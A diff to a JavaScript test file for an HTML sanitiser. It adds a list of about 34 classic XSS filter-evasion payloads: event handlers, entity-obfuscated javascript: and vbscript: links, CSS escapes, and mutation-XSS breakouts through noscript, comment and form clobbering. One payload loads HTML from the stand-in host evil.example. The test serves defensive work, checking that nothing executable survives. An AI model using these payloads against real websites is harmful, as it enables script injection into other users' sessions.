@@ -1,3 +1,5 @@
+// @vitest-environment jsdom
+// The browser parses the message HTML that DOMPurify cleans; jsdom parses as the browser does (happy-dom does not walk a tree that changes under it).
 import { describe, expect, it } from 'vitest'
 import { sanitizeHtml } from './sanitizeHtml'
 
@@ -76,6 +78,46 @@ describe('sanitizeHtml', () => {
     '<video><source onerror="alert(1)" src="javascript:alert(1)"></video>',
     '<p/onclick=alert(1)>x</p>',
   ])('leaves nothing that runs of %s', (input) => {
+    expect(handlersAndScripts(parsed(sanitizeHtml(input)))).toEqual([])
+  })
+
+  // Classic payloads (the well-known XSS filter-evasion lists): whatever survives must not run.
+  it.each([
+    ['img onerror', '<IMG SRC=x onerror="alert(1)">'],
+    ['svg onload', '<svg onload=alert(1)>'],
+    ['svg animate', '<svg><animate onbegin=alert(1) attributeName=x dur=1s>'],
+    ['body onload', '<body onload=alert(1)>'],
+    ['mixed-case javascript', '<a href="jAvAsCrIpT:alert(1)">x</a>'],
+    ['javascript behind a newline entity', '<a href="jav&#x0A;ascript:alert(1)">x</a>'],
+    ['javascript in hex entities without semicolons', '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">x</a>'],
+    ['vbscript', '<a href="vbscript:msgbox(1)">x</a>'],
+    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
+    ['iframe javascript', '<iframe src="javascript:alert(1)"></iframe>'],
+    ['object data', '<object data="javascript:alert(1)"></object>'],
+    ['embed', '<embed src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">'],
+    ['form action', '<form action="javascript:alert(1)"><input type="submit"></form>'],
+    ['button formaction', '<button formaction="javascript:alert(1)">x</button>'],
+    ['input autofocus', '<input autofocus onfocus=alert(1)>'],
+    ['details ontoggle', '<details open ontoggle=alert(1)>'],
+    ['marquee onstart', '<marquee onstart=alert(1)>x</marquee>'],
+    ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
+    ['link import', '<link rel="import" href="https://evil.example/x.html">'],
+    ['base javascript', '<base href="javascript:alert(1)//">'],
+    ['table background', '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>'],
+    ['style expression', '<div style="width: expression(alert(1))">x</div>'],
+    ['style url', '<div style="background-image: url(javascript:alert(1))">x</div>'],
+    ['style with escapes', '<div style="background:\\75rl(javascript:alert(1))">x</div>'],
+    ['svg in an img data address', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
+    ['math with an action link', '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>'],
+    ['svg style breaking out', '<svg><style><img src=x onerror=alert(1)></style></svg>'],
+    ['template holding a script', '<template><script>alert(1)</script></template>ok'],
+    ['noscript breakout', '<noscript><style></noscript><img src=x onerror=alert(1)>'],
+    ['comment breakout', '<!--<img src="--><img src=x onerror=alert(1)//">'],
+    ['xmp breakout', '<xmp><p title="</xmp><img src=x onerror=alert(1)>">'],
+    ['nested form clobbering', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
+    ['a video poster', '<video poster="javascript:alert(1)"></video>'],
+    ['a source address', '<video><source src="vbscript:msgbox(1)"></video>'],
+  ])('stops the classic %s', (_name, input) => {
     expect(handlersAndScripts(parsed(sanitizeHtml(input)))).toEqual([])
   })
 
